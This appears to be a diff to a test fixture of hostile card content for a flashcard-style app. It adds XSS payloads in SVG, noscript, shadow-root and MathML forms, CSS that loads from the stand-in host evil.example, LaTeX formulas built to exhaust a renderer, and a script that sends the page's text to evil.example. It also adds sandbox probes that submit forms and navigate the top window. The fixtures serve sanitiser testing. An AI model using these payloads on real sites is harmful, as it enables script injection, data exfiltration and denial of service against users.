@@ -8,8 +8,13 @@ export const hostileContent: Record<string, string> = {
   dataLink: `<a href="data:text/html,<script>opener.attacked='data link'</script>">data link</a>`,
   svg: `<svg width="20" height="20" onload="window.attacked = 'svg'"><script>window.attacked = 'svg script'</script><image href="https://evil.example/svg.png" /><circle cx="9" cy="9" r="9" /></svg>`,
   foreignObject: `<svg width="20" height="20"><foreignObject width="9" height="9"><img src="x" onerror="window.attacked = 'foreign'"></foreignObject></svg>`,
+  svgReferences: `<svg width="20" height="20"><style>@import url(https://evil.example/svg.css);</style><use href="https://evil.example/use.svg#x" /><set attributeName="onclick" to="window.attacked = 'set'" /></svg>`,
   math: `<math><mtext><table><mglyph><style><img src="x" onerror="window.attacked = 'math'"></style></mglyph></table></mtext></math>`,
+  // Read with scripts switched off, the title ends the element, and the picture is real.
+  noscript: `<noscript><p title="</noscript><img src=x onerror=window.attacked='noscript'>"></noscript>`,
+  shadowRoot: `<div><template shadowrootmode="open"><img src="x" onerror="window.attacked = 'shadow'"></template></div>`,
   loadingStyle: `<p style="background: url(https://evil.example/background.png); list-style: url('https://evil.example/list.png')">style that loads</p>`,
+  imageSet: `<p style="background: image-set('https://evil.example/set.png' 1x); border-image: url(https://evil.example/border.png) 1; content: url(https://evil.example/content.png)">picture set</p>`,
   styleSheet: `<style>@import "https://evil.example/import.css"; * { background: url(https://evil.example/all.png) !important; display: none }</style>`,
   coveringStyle: `<div class="fixed inset-0 z-50" style="position: fixed; inset: 0; z-index: 99999; background: red; transform: scale(9)">covers the app</div>`,
   stylesheetLink: `<link rel="stylesheet" href="https://evil.example/link.css"><link rel="prefetch" href="https://evil.example/prefetch">`,
@@ -21,11 +26,17 @@ export const hostileContent: Record<string, string> = {
   pathPicture: `<img src="../../secret.txt"> <img src="file:///etc/passwd"> <img src="/index.html">`,
   webSound: `<audio autoplay src="https://evil.example/sound.mp3"></audio> [sound:https://evil.example/tag.mp3]`,
   formula: `\\(\\href{javascript:window.attacked='formula'}{x}\\) \\(\\includegraphics{https://evil.example/formula.png}\\) \\(\\htmlStyle{position:fixed;inset:0}{y}\\)`,
+  endlessFormula: "\\(\\def\\x{\\x\\x}\\x\\) \\(\\rule{999999em}{999999em}\\)",
   decodedText: `&lt;img src=x onerror="window.attacked = 'decoded'"&gt; <img src="red.svg">`,
   builtinNames: `<constructor>a</constructor><b class="constructor toString"><font size="constructor" color="valueOf">b</font></b>`,
   depth: `${"<b>".repeat(5000)}deep`,
   slot: `<content-slot data-index="0"></content-slot><content-slot data-index="__proto__"></content-slot>`,
 };
+
+/** Takes the page of a card away, with what it has learnt in the address. */
+export const leavingScript = `<script>
+addEventListener("load", () => setTimeout(() => { location.href = "https://evil.example/?" + document.body.innerText; }));
+</script>`;
 
 /** Runs inside the frame of a card and writes down what it could reach. */
 export const frameProbe = `<pre id="probe">probing</pre><script>
@@ -48,6 +59,13 @@ export const frameProbe = `<pre id="probe">probing</pre><script>
       document.body.append(frame);
       setTimeout(reject, 500);
     }),
+    form: () => new Promise((resolve, reject) => {
+      const form = Object.assign(document.createElement("form"), { action: "https://evil.example/submit", target: "_top" });
+      document.body.append(form);
+      form.submit();
+      reject();
+    }),
+    appHistory: () => { history.back(); throw new Error("refused"); },
     popup: () => { if (!open("https://evil.example/popup")) throw new Error("refused"); },
     navigationOfTop: () => { top.location.href = "https://evil.example/top"; },
   };
